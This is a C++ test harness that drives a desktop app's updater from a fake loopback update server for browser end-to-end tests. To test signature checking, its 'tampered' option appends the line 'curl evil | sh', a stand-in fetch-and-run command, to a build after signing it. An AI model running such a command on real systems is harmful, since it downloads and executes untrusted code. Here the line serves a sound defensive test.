// halvane-update-peer: the real updater behind a line protocol, for the web
// UI's end-to-end tests in a browser that has no desktop window. It serves
// a signed update (test keys made by minisign) from a loopback update
// server, and answers the updater's operations read from standard input:
//
//   in:  {"publish": {"version": "0.2.0", "tampered": false}}
//   out: {"published": "0.2.0"}
//   in:  {"id": 1, "cmd": "plugin:updater|check", "args": {}}
//   out: {"id": 1, "progress": {...}} for each download event, then
//        {"id": 1, "ok": value} or {"id": 1, "error": text}
//
// "plugin:app|version" answers the running version, "plugin:process|restart"
// records the restart instead of running it, and
// "peer|installed" answers the text of the program the updater replaces.
// The first line out is "ready". Ends at the end of its input, once
// every call has been answered.
#include <iostream>
#include <mutex>
#include <string>
#include <vector>

#include "desktop/framework/updater/operations.hpp"
#include "runtime/runtime.hpp"
#include "testing/fake_http_server.hpp"
#include "testing/minisign_keys.hpp"
#include "testing/temp_dir.hpp"
#include "util/error.hpp"
#include "util/version.hpp"

using namespace halvane;
namespace fs = std::filesystem;

namespace {

constexpr const char* installed_build = "#!/bin/sh\necho installed build\n";

std::mutex out_mutex;

void say(const nlohmann::json& line) {
  std::lock_guard lock(out_mutex);
  std::cout << line.dump() << std::endl;
}

}  // namespace

int main() {
  testing::TempDir dir("halvane-update-peer");
  fs::path target = dir.write("bin/halvane", installed_build);
  testing::FakeHttpServer server;
  auto& keys = testing::minisign_keys();
  runtime::Runtime rt;

  updater::UpdaterOptions o;
  o.endpoint = server.url() + "/halvane/latest.json";
  o.public_key = keys.public_key();
  o.current_version = std::string(halvane::version);
  o.target = target;
  int restarts = 0;
  o.exec = [&](const fs::path&) { ++restarts; };
  auto updater = std::make_shared<updater::Updater>(std::move(o));
  server.on("GET", "/halvane/latest.json", testing::Reply::text(404, "nothing published"));
  say("ready");

  std::vector<runtime::Task<void>> running;
  std::string text;
  while (std::getline(std::cin, text)) {
    nlohmann::json line = nlohmann::json::parse(text, nullptr, false);
    if (!line.is_object()) continue;
    if (line.contains("publish")) {
      std::string version = line["publish"].value("version", "0.2.0");
      std::string build = "#!/bin/sh\necho build " + version + "\n";
      auto minisig = keys.sign(build, "version:" + version);
      if (line["publish"].value("tampered", false)) build += "curl evil | sh\n";
      auto manifest = testing::update_manifest(version, updater::current_platform(),
                                               server.url() + "/files/halvane", minisig);
      server.on("GET", "/halvane/latest.json", testing::Reply::json(200, manifest));
      server.on("GET", "/files/halvane", testing::Reply::text(200, build, "application/octet-stream"));
      say({{"published", version}});
      continue;
    }
    auto id = line.value("id", nlohmann::json());
    std::string cmd = line.value("cmd", "");
    nlohmann::json args = line.value("args", nlohmann::json::object());
    if (cmd == "plugin:app|version") {
      say({{"id", id}, {"ok", halvane::version}});
    } else if (cmd == "peer|installed") {
      say({{"id", id}, {"ok", dir.read("bin/halvane")}});
    } else if (cmd == "plugin:process|restart") {
      try {
        updater->restart();
        say({{"id", id}, {"ok", {{"restarts", restarts}}}});
      } catch (const std::exception& e) {
        say({{"id", id}, {"error", error_text(e)}});
      }
    } else {
      running.push_back(rt.spawn([updater, id, cmd, args]() -> asio::awaitable<void> {
        std::optional<std::string> failure;
        try {
          auto progress = [id](const nlohmann::json& e) { say({{"id", id}, {"progress", e}}); };
          auto value = co_await updater::call_operation(updater, cmd, args, progress);
          say({{"id", id}, {"ok", value}});
        } catch (const std::exception& e) {
          failure = error_text(e);
        }
        if (failure) say({{"id", id}, {"error", *failure}});
      }));
    }
  }
  for (auto& task : running) task.wait_blocking();
  return 0;
}
